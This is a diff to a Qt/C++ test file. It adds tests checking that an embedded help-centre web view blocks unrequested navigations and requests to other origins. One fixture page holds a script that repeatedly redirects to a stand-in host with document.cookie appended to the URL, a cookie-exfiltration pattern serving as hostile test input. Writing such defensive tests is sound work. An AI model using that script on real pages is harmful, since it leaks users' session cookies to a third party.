@@ -11,6 +11,8 @@
 #include <QQuickItem>
 #include <QQuickWindow>
 #include <QScreen>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTest>
 #include <QtQml/qqmlextensionplugin.h>
 #include <QtWebEngineQuick/qtwebenginequickglobal.h>
@@ -57,6 +59,62 @@ public:
 public Q_SLOTS:
     void open(const QUrl& url) { opened.append(url); }
 };
+
+// A plain-http server on 127.0.0.1: counts the connections that sent it anything (a request, or
+// the start of a TLS handshake), answers each with an empty page.
+class PlainServer : public QObject {
+public:
+    PlainServer()
+    {
+        m_server.listen(QHostAddress::LocalHost);
+        connect(&m_server, &QTcpServer::pendingConnectionAvailable, this, [this]() {
+            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
+                connect(socket, &QTcpSocket::readyRead, socket, [this, socket]() {
+                    ++requests;
+                    socket->readAll();
+                    socket->write("HTTP/1.1 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n");
+                    socket->disconnectFromHost();
+                });
+                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+            }
+        });
+    }
+    [[nodiscard]] quint16 port() const { return m_server.serverPort(); }
+    int requests = 0;
+
+private:
+    QTcpServer m_server;
+};
+
+// A page that sets its own address again and again, to another site with its cookie in it, and
+// never waits for the user.
+const QByteArray kWanderingPage = "<html><body><script>document.cookie = 'session=s3cr3t';"
+                                  "let n = 0; const t = setInterval(() => {"
+                                  "  location.href = 'https://www.example.test/collect?' + document.cookie + '&n=' + n;"
+                                  "  if (++n === 15) { clearInterval(t); }"
+                                  "}, 50);</script></body></html>";
+
+// A page whose pictures, fetches and socket go to another site on this host (`elsewhere`), to
+// "localhost" and to plain http (`plain`); when they have all ended it fetches /hc/done.
+QByteArray requestsPage(quint16 elsewhere, quint16 plain)
+{
+    const QByteArray other = "https://127.0.0.1:" + QByteArray::number(elsewhere);
+    const QByteArray named = "https://localhost:" + QByteArray::number(elsewhere);
+    const QByteArray http = "http://127.0.0.1:" + QByteArray::number(plain);
+    return "<html><body><img src=\"" + other + "/picture.png\"><img src=\"" + named + "/named.png\"><img src=\"" +
+           http +
+           "/plain.png\"><script>Promise.allSettled(["
+           "fetch('" +
+           other +
+           "/fetch', {mode: 'no-cors'}),"
+           "fetch('" +
+           http +
+           "/fetch', {mode: 'no-cors'}),"
+           "new Promise((done) => { const s = new WebSocket('wss://127.0.0.1:" +
+           QByteArray::number(elsewhere) +
+           "/socket'); s.onopen = s.onerror = s.onclose = done; })"
+           "]).then(() => fetch('/hc/done'));</script></body></html>";
+}
 
 // A page of links, each a band 60 px high across the page, from the top: an unknown scheme, a
 // mail link with an attachment, another site, the help centre over plain http, and another
@@ -119,11 +177,18 @@ protected:
 
     tanvex::common::coroutines::ScopedVirtualClock clock;
     tanvex::common::coroutines::OwnedScope scope;
+    PlainServer plain;
     // Another site on the same host: another port.
     LocalHelpSite elsewhere{[](const QByteArray&) -> QByteArray { return "<html><body>elsewhere</body></html>"; }};
     LocalHelpSite site{[this](const QByteArray& path) -> QByteArray {
         if (path == "/hc/en-us/articles/links") {
             return linksPage(site.port(), elsewhere.port());
+        }
+        if (path == "/hc/en-us/articles/wandering") {
+            return kWanderingPage;
+        }
+        if (path == "/hc/en-us/articles/requests") {
+            return requestsPage(elsewhere.port(), plain.port());
         }
         return path.startsWith("/hc/") ? QByteArray("<html><body style='background:#fff'><h1>Help</h1></body></html>")
                                        : QByteArray();
@@ -279,6 +344,28 @@ TEST_F(WebWindowControllerTest, APageStaysOnItsSiteAndOnlyClickedLinksLeaveThrou
     EXPECT_TRUE(desktop.opened.isEmpty());
     EXPECT_EQ(leftForTheDesktop.size(), 2);
     EXPECT_TRUE(elsewhere.paths.isEmpty());
+}
+
+TEST_F(WebWindowControllerTest, APageThatSetsItsAddressWithoutTheUsersInputOpensNothingOutside)
+{
+    DesktopRecorder desktop;
+    controller.show(site.url(QStringLiteral("/hc/en-us/articles/wandering")).toString());
+    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
+    controller.setWebViewHidden(false);
+    // All 15 tries reached the window, and it kept them all in.
+    ASSERT_TRUE(waitFor([&]() { return webView()->property("refusedNavigations").toInt() >= 15; }));
+    EXPECT_TRUE(leftForTheDesktop.isEmpty()) << leftForTheDesktop.size() << " left for the desktop";
+    EXPECT_TRUE(desktop.opened.isEmpty());
+    EXPECT_EQ(webView()->property("url").toUrl(), site.url(QStringLiteral("/hc/en-us/articles/wandering")));
+}
+
+TEST_F(WebWindowControllerTest, APageSendsNoRequestAwayFromTheHelpCentre)
+{
+    controller.show(site.url(QStringLiteral("/hc/en-us/articles/requests")).toString());
+    ASSERT_TRUE(waitFor([&]() { return loaded() && site.paths.contains(QStringLiteral("/hc/done")); }));
+    // Another site on the same host (by its address or by name), plain http: nothing reached them.
+    EXPECT_TRUE(elsewhere.paths.isEmpty()) << elsewhere.paths.join(QLatin1Char(' ')).toStdString();
+    EXPECT_EQ(plain.requests, 0);
 }
 
 } // namespace
